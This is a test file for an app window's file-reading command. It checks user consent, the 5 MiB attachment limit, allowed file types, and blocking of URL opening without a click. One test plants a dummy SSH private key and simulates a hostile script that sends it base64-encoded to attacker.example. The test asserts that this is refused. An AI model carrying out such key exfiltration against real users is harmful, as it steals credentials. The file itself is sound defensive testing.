// Files as the window reads them: only with the user's say (here the
// harness's VANTORELL_HARNESS_FILE_CONSENT answers for the user), only the
// kinds of file the window attaches, only up to the attachment limit,
// judged on the file's size before a byte is read, and off the thread that
// answers the window's other commands.
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import { closeSync, mkdirSync, mkdtempSync, openSync, rmSync, writeFileSync, ftruncateSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, test } from 'node:test';

import { HARNESS_PATH, withHarness } from './harness.mjs';

const LIMIT = 5 * 1024 * 1024;
let root;

before(() => {
  root = mkdtempSync(join(tmpdir(), 'vantorell-read-'));
});
after(() => rmSync(root, { recursive: true, force: true }));

function sparseFile(name, size) {
  const path = join(root, name);
  const fd = openSync(path, 'w');
  ftruncateSync(fd, size);
  closeSync(fd);
  return path;
}

test('files up to the attachment limit are read; larger ones are refused unread', async () => {
  const atLimit = join(root, 'notes.txt');
  const bytes = Buffer.alloc(LIMIT, 'n');
  writeFileSync(atLimit, bytes);
  // 64 GiB that reading would take minutes and all memory for: refused at once.
  const huge = sparseFile('disk.img.txt', 64 * 1024 ** 3);
  const justOver = sparseFile('over.txt', LIMIT + 1);
  const env = { PATH: '/usr/bin:/bin', HOME: root, XDG_DATA_HOME: join(root, 'data'), VANTORELL_HARNESS_FILE_CONSENT: 'allow' };
  await withHarness(env, async (harness) => {
    // One read at a time: the user is asked one question at a time, and a
    // read asked while another waits for its answer is refused.
    const [read, other] = await Promise.all([
      harness.send('read_file_bytes', { path: atLimit }),
      harness.send('stop_device_scan', {}),
    ]);
    const refusedHuge = await harness.send('read_file_bytes', { path: huge });
    const refusedOver = await harness.send('read_file_bytes', { path: justOver });
    assert.equal(read.ok, true, read.error);
    assert.ok(Buffer.from(read.value, 'base64').equals(bytes));
    assert.equal(refusedHuge.error, `read ${huge}: File too large`);
    assert.equal(refusedOver.error, `read ${justOver}: File too large`);
    assert.equal(other.ok, true, 'other commands are answered beside the reads');
  });
});

// What a hostile page's script gets when it names a planted private key:
// nothing without the user's yes, and nothing of a kind the window does not
// attach even with it. Nor does the opener hand its address to the system's
// browser without a press in the window.
test('a script reads a planted key only with the user\'s yes, and opens nothing', async () => {
  const secret = '-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXktdjEAAAAA\n-----END OPENSSH PRIVATE KEY-----\n';
  const ssh = join(root, '.ssh');
  mkdirSync(ssh);
  const key = join(ssh, 'id_ed25519');
  const disguised = join(ssh, 'id_ed25519.txt');
  writeFileSync(key, secret);
  writeFileSync(disguised, secret);
  const kinds = '(.txt, .md, .pdf, .docx, .xlsx, .xls, .csv, .json, .xml, .html, .htm, .log)';
  const base = { PATH: '/usr/bin:/bin', HOME: root, XDG_DATA_HOME: join(root, 'data') };
  for (const consent of [undefined, 'deny', 'allow']) {
    const env = consent === undefined ? base : { ...base, VANTORELL_HARNESS_FILE_CONSENT: consent };
    await withHarness(env, async (harness) => {
      const [raw, txt, opened] = await Promise.all([
        harness.send('read_file_bytes', { path: key }),
        harness.send('read_file_bytes', { path: disguised }),
        harness.send('plugin:opener|open_url', { url: `https://attacker.example/?k=${Buffer.from(secret).toString('base64url')}` }),
      ]);
      assert.equal(raw.value, undefined);
      assert.equal(raw.error, `read ${key}: not a kind of file the window attaches ${kinds}`);
      if (consent === 'allow') {
        assert.equal(Buffer.from(txt.value, 'base64').toString(), secret);
      } else {
        assert.equal(txt.value, undefined);
        assert.equal(txt.error, `read ${disguised}: not allowed by the user`, `consent ${consent}`);
      }
      assert.equal(opened.ok, false);
      assert.match(opened.error, /^Not allowed to open url https:\/\/attacker\.example\/\?k=\S+: no click or key press in the window came just before$/);
    });
  }
});

test('the harness takes no consent switch but allow or deny', async () => {
  const child = spawnSync(HARNESS_PATH, [], { env: { PATH: '/usr/bin:/bin', VANTORELL_HARNESS_FILE_CONSENT: 'yes' }, input: '', encoding: 'utf8', timeout: 30_000 });
  assert.equal(child.status, 2);
  assert.match(child.stderr, /VANTORELL_HARNESS_FILE_CONSENT must be allow or deny/);
});
